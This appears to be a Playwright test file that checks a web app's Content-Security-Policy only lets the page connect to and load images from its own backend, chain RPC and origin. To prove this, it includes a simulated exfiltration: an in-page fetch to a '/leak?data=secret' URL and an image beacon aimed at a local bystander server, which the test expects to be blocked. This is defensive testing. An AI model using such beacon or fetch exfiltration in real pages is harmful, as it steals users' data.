// The served page may reach and show pictures from the addresses it was built for and nowhere else:
// a script that got into the page cannot send what it read to another site or another local port.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test } from '../harness/fixtures.ts';

function directives(policy: string): Map<string, string[]> {
  return new Map(
    policy
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter((words) => words[0])
      .map(([name, ...values]) => [name!, values]),
  );
}

/** A loopback listener the page was not built for, counting what reaches it. */
async function bystander(): Promise<{ url: string; hits: () => number; close: () => Promise<void> }> {
  let hits = 0;
  const server: Server = createServer((_request, response) => {
    hits += 1;
    response.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'image/gif' });
    response.end(Buffer.from('R0lGODlhAQABAAAAACw=', 'base64'));
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return { url: `http://127.0.0.1:${port}`, hits: () => hits, close: () => new Promise((resolve) => server.close(() => resolve())) };
}

test('the page connects to and shows pictures from its backend, chain and services only', async ({ page, stack }) => {
  const response = await page.goto(stack.appUrl);
  const policy = directives(response?.headers()['content-security-policy'] ?? '');
  const backend = new URL(stack.apiUrl).origin;
  const connect = policy.get('connect-src') ?? [];
  const images = policy.get('img-src') ?? [];
  expect(connect).toEqual(expect.arrayContaining(["'self'", backend, backend.replace('http', 'ws'), new URL(stack.rpcUrl).origin]));
  expect(images).toEqual(expect.arrayContaining([backend]));
  for (const list of [connect, images]) {
    expect(list.filter((source) => source === 'https:' || source === 'wss:' || source.includes('*'))).toEqual([]);
  }

  const other = await bystander();
  try {
    const outcome = await page.evaluate(async (target) => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => violations.push(event.effectiveDirective));
      const sent = await fetch(`${target}/leak?data=secret`).then(
        () => 'reached',
        () => 'blocked',
      );
      const shown = await new Promise<string>((resolve) => {
        const image = new Image();
        image.onload = () => resolve('loaded');
        image.onerror = () => resolve('blocked');
        image.src = `${target}/pixel.gif`;
      });
      const own = await fetch(`${location.origin}/manifest.json`).then((reply) => reply.status);
      return { sent, shown, own, violations };
    }, other.url);
    expect(outcome).toEqual({ sent: 'blocked', shown: 'blocked', own: 200, violations: ['connect-src', 'img-src'] });
    expect(other.hits()).toBe(0);
  } finally {
    await other.close();
  }

  // The backend itself is reachable from the page.
  const nonce = await page.evaluate(async (api) => (await fetch(`${api}/api/auth/nonce`)).status, stack.apiUrl);
  expect(nonce).toBe(200);
});
